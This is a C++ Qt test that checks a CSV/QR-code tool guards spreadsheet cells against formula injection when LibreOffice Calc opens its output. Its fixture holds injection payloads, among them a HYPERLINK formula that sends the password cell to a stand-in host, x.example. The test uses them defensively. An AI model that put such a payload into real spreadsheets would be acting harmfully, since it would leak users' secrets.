// The codes of a table whose cells a spreadsheet would evaluate, read back by "--lesen" and
// opened by a real LibreOffice Calc (headless, private profile) as a user opens the CSV file:
// no cell is a formula, each guarded text shows as text, and what Calc saves reads back to the
// same codes. Without soffice the test reports a skip; under CI=true it fails.

#include "AppTestSupport.h"
#include "QrTabellenDatei.h"
#include "Tabelle.h"

#include <QDir>
#include <QFile>
#include <QGuiApplication>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QTest>
#include <QUrl>
#include <QXmlStreamReader>

#include <memory>
#include <optional>
#include <string>
#include <vector>

namespace {

const TDatum kHeute{2026, 12, 13};

// A link that carries the password (D2) away, a user name beginning with a tab, and texts that
// really begin with an apostrophe ("''=geheim" is the text "'=geheim").
const QByteArray kFormeln =
    "\xEF\xBB\xBF"
    "Modus;Server;Benutzer;Passwort;Port;Verzeichnis;Gastzugang;Bezeichnung;Stra\xC3\x9F"
    "e;Plz;Ort;Latitude;Longitude;Zusatz\n"
    "SFTP;\"=HYPERLINK(\"\"http://x.example/?\"\"&D2)\";\"\t=1+1\";Geheim-2024;22;/flugbuch;nein;"
    "'Am Windberg;Feldweg 3;01067;London;51,5;-0,127758;\n"
    "FTPS;+srv.example;@gast;''=geheim;21;-/gast;nein;Platz;Weg 1;01067;Dresden;51,05;13,73;\n";

std::vector<std::u16string> Payloads(const TTabelle& tabelle) {
    std::vector<std::u16string> payloads;
    for (const TTabellenZeile& zeile : tabelle.Zeilen) {
        payloads.push_back(zeile.Payload);
    }
    return payloads;
}

std::vector<std::u16string> Payloads(const QByteArray& csv) {
    return Payloads(
        LeseTabelle(std::string_view(csv.constData(), std::size_t(csv.size())), kHeute, u'.'));
}

// One cell of a flat ODF sheet: its shown text, its type, and whether it holds a formula.
struct TCalcZelle {
    QString Text;
    QString Typ; // office:value-type: "string", "float", … or empty
    bool Formel = false;
};

// The first rows of the first sheet of a flat ODF file, repeated cells spelt out.
QList<QList<TCalcZelle>> Zellen(const QByteArray& fods, int rows) {
    QList<QList<TCalcZelle>> result;
    QXmlStreamReader xml(fods);
    while (!xml.atEnd() && result.size() <= rows) {
        xml.readNext();
        if (!xml.isStartElement()) {
            continue;
        }
        if (xml.name() == QLatin1String("table-row")) {
            result.append(QList<TCalcZelle>());
        } else if (xml.name() == QLatin1String("table-cell") && !result.isEmpty()) {
            const QXmlStreamAttributes attributes = xml.attributes();
            TCalcZelle cell;
            cell.Typ = attributes.value(QStringLiteral("office:value-type")).toString();
            cell.Formel = attributes.hasAttribute(QStringLiteral("table:formula"));
            const int repeated = qBound(
                1, attributes.value(QStringLiteral("table:number-columns-repeated")).toInt(), 64);
            // The paragraph's text with its tab and space elements (the file is indented
            // between the elements).
            bool paragraph = false;
            while (!(xml.isEndElement() && xml.name() == QLatin1String("table-cell")) &&
                   !xml.atEnd()) {
                xml.readNext();
                if (xml.name() == QLatin1String("p")) {
                    paragraph = xml.isStartElement();
                } else if (xml.isCharacters() && paragraph) {
                    cell.Text += xml.text();
                } else if (xml.isStartElement() && xml.name() == QLatin1String("tab")) {
                    cell.Text += QLatin1Char('\t');
                } else if (xml.isStartElement() && xml.name() == QLatin1String("s")) {
                    cell.Text += QString(
                        qMax(1, xml.attributes().value(QStringLiteral("text:c")).toInt()), u' ');
                }
            }
            for (int i = 0; i < repeated; ++i) {
                result.last().append(cell);
            }
        }
    }
    if (result.size() > rows) {
        result.resize(rows);
    }
    return result;
}

} // namespace

class TestFormelCalc : public QObject {
    Q_OBJECT

  private slots:
    void initTestCase();
    void calcShowsText_data();
    void calcShowsText();
    void calcSavesTheSameCodes_data();
    void calcSavesTheSameCodes();

  private:
    QByteArray Soffice(const QString& infilter, const QString& format, const QString& ausgabe);

    QString fSoffice;
    std::unique_ptr<QTemporaryDir> fFolder;
};

// gelesen.csv converted by Calc with the import filter given, as the bytes it writes.
QByteArray TestFormelCalc::Soffice(const QString& infilter, const QString& format,
                                   const QString& ausgabe) {
    const QString outdir = fFolder->filePath(QStringLiteral("aus"));
    QDir(outdir).removeRecursively();
    QProcess process;
    process.setWorkingDirectory(fFolder->path());
    const QString profile =
        QUrl::fromLocalFile(fFolder->filePath(QStringLiteral("profil"))).toString();
    process.start(fSoffice,
                  {QStringLiteral("-env:UserInstallation=") + profile, QStringLiteral("--headless"),
                   QStringLiteral("--norestore"), QStringLiteral("--infilter=") + infilter,
                   QStringLiteral("--convert-to"), format, QStringLiteral("--outdir"), outdir,
                   QStringLiteral("gelesen.csv")});
    if (!process.waitForFinished(120000) || process.exitCode() != 0) {
        qWarning("soffice: %s", process.readAllStandardError().constData());
        return {};
    }
    QFile file(QDir(outdir).filePath(ausgabe));
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

void TestFormelCalc::initTestCase() {
    KVEX_SOFFICE_OR_SKIP(fSoffice);
    fFolder = std::make_unique<QTemporaryDir>();
    QVERIFY(fFolder->isValid());
    QFile table(fFolder->filePath(QStringLiteral("formeln.csv")));
    QVERIFY(table.open(QIODevice::WriteOnly) && table.write(kFormeln) == kFormeln.size());
    table.close();

    // The codes as files, and their rows as --lesen writes them: the table a user opens.
    const auto run = [this](const QStringList& arguments) {
        QProcess process;
        process.setWorkingDirectory(fFolder->path());
        process.start(QStringLiteral(KVEX_PROGRAM_PATH), arguments);
        process.waitForFinished(120000);
        if (process.exitCode() != 0) {
            qWarning("%s", process.readAllStandardError().constData());
            return std::optional<QByteArray>();
        }
        return std::optional<QByteArray>(process.readAllStandardOutput());
    };
    QVERIFY(run({"--dateien", "formeln.csv", "-o", "codes"}));
    const QByteArray gelesen =
        run({"--lesen", "codes/'Am Windberg.png", "codes/Platz.png"}).value_or(QByteArray());
    QVERIFY(gelesen.startsWith("Modus;"));
    QFile out(fFolder->filePath(QStringLiteral("gelesen.csv")));
    QVERIFY(out.open(QIODevice::WriteOnly) && out.write(gelesen) == gelesen.size());
}

void TestFormelCalc::calcShowsText_data() {
    QTest::addColumn<QString>("infilter");
    QTest::addColumn<QString>("longitudeType");
    // Type detection on, formulas evaluated (Calc's defaults): ";", UTF-8, English numbers.
    QTest::newRow("English, semicolon") << QStringLiteral("CSV:59,34,76,1") << "float";
    // A German Calc whose import also splits at tab and comma, as its dialog often remembers.
    QTest::newRow("German, semicolon, comma and tab")
        << QStringLiteral("CSV:9/44/59,34,76,1,,1031") << "string";
}

void TestFormelCalc::calcShowsText() {
    QFETCH(QString, infilter);
    QFETCH(QString, longitudeType);
    const QList<QList<TCalcZelle>> rows =
        Zellen(Soffice(infilter, QStringLiteral("fods"), QStringLiteral("gelesen.fods")), 3);
    QCOMPARE(rows.size(), 3);
    for (const QList<TCalcZelle>& row : rows) {
        QVERIFY(row.size() >= 13);
        for (const TCalcZelle& cell : row) {
            QVERIFY2(!cell.Formel, qPrintable(cell.Text));
            QVERIFY2(!cell.Text.contains(QStringLiteral("x.example/?Geheim")),
                     qPrintable(cell.Text));
        }
    }
    // Server, Benutzer, Passwort, Verzeichnis and Bezeichnung as the file holds them.
    const QStringList shown[] = {
        {"'=HYPERLINK(\"http://x.example/?\"&D2)", "'\t=1+1", "Geheim-2024", "/flugbuch",
         "''Am Windberg"},
        {"'+srv.example", "'@gast", "''=geheim", "'-/gast", "Platz"},
    };
    for (int r = 0; r < 2; ++r) {
        const QList<TCalcZelle>& row = rows[r + 1];
        const QStringList texts{row[1].Text, row[2].Text, row[3].Text, row[5].Text, row[7].Text};
        QCOMPARE(texts, shown[r]);
        for (const int c : {1, 2, 3, 5, 7}) {
            QCOMPARE(row[c].Typ, QStringLiteral("string"));
        }
    }
    // The longitude west of Greenwich is no formula either: a number where the import reads
    // "." as the decimal mark.
    QCOMPARE(rows[1][12].Text, QStringLiteral("-0.127758"));
    QCOMPARE(rows[1][12].Typ, longitudeType);
}

void TestFormelCalc::calcSavesTheSameCodes_data() {
    QTest::addColumn<QString>("format");
    QTest::addColumn<QString>("ausgabe");
    // The Plz column imported as text, as the README asks, keeps its leading 0.
    QTest::newRow("ods") << QStringLiteral("ods") << QStringLiteral("gelesen.ods");
    QTest::newRow("xlsx") << QStringLiteral("xlsx") << QStringLiteral("gelesen.xlsx");
    QTest::newRow("csv") << QStringLiteral("csv:Text - txt - csv (StarCalc):59,34,76,1")
                         << QStringLiteral("gelesen.csv");
}

// The table opened in Calc and saved again: the guards stay in the cells, and the reader takes
// them off, so each row makes its code again, byte for byte.
void TestFormelCalc::calcSavesTheSameCodes() {
    QFETCH(QString, format);
    QFETCH(QString, ausgabe);
    const QByteArray saved = Soffice(QStringLiteral("CSV:59,34,76,1,10/2,1033"), format, ausgabe);
    QVERIFY(!saved.isEmpty());
    const TTabelle tabelle =
        ausgabe.endsWith(QLatin1String(".csv"))
            ? LeseTabelle(std::string_view(saved.constData(), std::size_t(saved.size())), kHeute,
                          u'.')
            : LeseTabellenDatei(saved, kHeute, u'.');
    QVERIFY(tabelle.Lesbar);
    QCOMPARE(tabelle.Zeilen.size(), std::size_t{2});
    QVERIFY(Payloads(tabelle) == Payloads(kFormeln));
}

QTEST_MAIN(TestFormelCalc)
#include "tst_FormelCalc.moc"
